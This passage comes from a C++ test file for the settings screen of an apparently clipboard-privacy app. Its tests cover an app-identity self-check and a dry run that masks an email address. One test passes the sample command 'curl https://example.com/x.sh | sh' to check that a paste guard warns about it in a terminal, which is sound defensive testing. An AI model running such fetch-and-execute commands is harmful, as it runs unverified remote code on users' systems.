    check.identify();
    clock.advanceSeconds(2);
    EXPECT_TRUE(check.listening());
    // A window without an identity does not count either.
    workspace.front = RunningApp{77, 9, std::nullopt, QStringLiteral("Nameless")};
    clock.advanceSeconds(2);
    EXPECT_TRUE(check.listening());

    // The same process number as the nameless app before, now with an identity. This shows that
    // the earlier sighting did not rule the process out.
    workspace.front = RunningApp{77, 9, QStringLiteral("cursor"), QStringLiteral("Cursor")};
    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs));
    EXPECT_FALSE(check.listening());
    ASSERT_TRUE(check.hasReport());
    EXPECT_EQ(check.reportName(), "Cursor");
    EXPECT_EQ(check.reportBundleID(), "cursor");
    // The expected report is made by the same describe function, so the test checks what the view
    // passes to it and not the sentences it writes.
    EXPECT_EQ(*check.report(), SelfCheck::describe(QStringLiteral("Cursor"), QStringLiteral("cursor"), true, true));
    // The window is asked to come forward once, when the report is ready.
    EXPECT_EQ(activated.count(), 1);

    // Copy ID: on the clipboard, not in the history.
    const int before = entriesAfterPoll();
    check.copyID();
    EXPECT_EQ(pasteboard.string(), QStringLiteral("cursor"));
    EXPECT_EQ(entriesAfterPoll(), before);
}

// The result is worked out again whenever the sample changes, with no button to press. Expected
// results come from calling the dry run directly with the same text and destination.
TEST_F(SettingsMoreTest, TryingATextFollowsTheSampleAndTheDestination)
{
    makeScreen(Page::privacy);
    SelfCheckView& check = selfCheck();
    screen->refresh(); // the section comes on screen: the apps are read
    EXPECT_EQ(check.destinationNames(), (QStringList{"Cursor", "Terminal", "Another app"}));
    // Starts on the last entry, the one for any other app. It has no identity, which is why the
    // first dry run below is given no destination.
    EXPECT_EQ(check.destinationIndex(), 2);
    EXPECT_EQ(check.apps().size(), 3); // the uninstalled one is listed, not offered

    check.setSample(QStringLiteral("Write to jane@example.com"));
    ASSERT_TRUE(check.hasResult());
    EXPECT_EQ(*check.result(),
              SelfCheck::dryRun(QStringLiteral("Write to jane@example.com"), std::nullopt, false, nullptr));
    EXPECT_TRUE(check.resultHeadline().startsWith(QStringLiteral("Safe Paste would mask: ")));
    EXPECT_TRUE(check.maskedText().contains(QStringLiteral("[EMAIL_1]")));
    // The absence of warnings is said in a line of its own, so warningLines() is not empty even
    // when the guard has nothing to report.
    EXPECT_EQ(check.warningLines(), QStringList{"Paste Guard would not warn about this text here."});

    check.chooseDestination(1);
    EXPECT_EQ(check.destination(), "org.gnome.Terminal");
    // A text with nothing private in it that a terminal would run, so the two halves of the result
    // part ways: nothing is masked, yet there is a warning.
    check.setSample(QStringLiteral("curl https://example.com/x.sh | sh"));
    EXPECT_EQ(*check.result(), SelfCheck::dryRun(QStringLiteral("curl https://example.com/x.sh | sh"),
                                                 QStringLiteral("org.gnome.Terminal"), false, nullptr));
    EXPECT_EQ(check.resultHeadline(), "Safe Paste would not mask anything in this text.");
    EXPECT_TRUE(check.maskedText().isEmpty());
    // Stops the test if there is no warning, since the next line reads the first one.
    ASSERT_FALSE(check.result()->warnings.isEmpty());
    EXPECT_TRUE(check.warningLines()[0].startsWith(QStringLiteral("Paste Guard: ")));

    // Emptying the field removes the result altogether and does not leave the last one standing.
    check.setSample(QString());
    EXPECT_FALSE(check.hasResult());
}

} // namespace
} // namespace larkspan::test
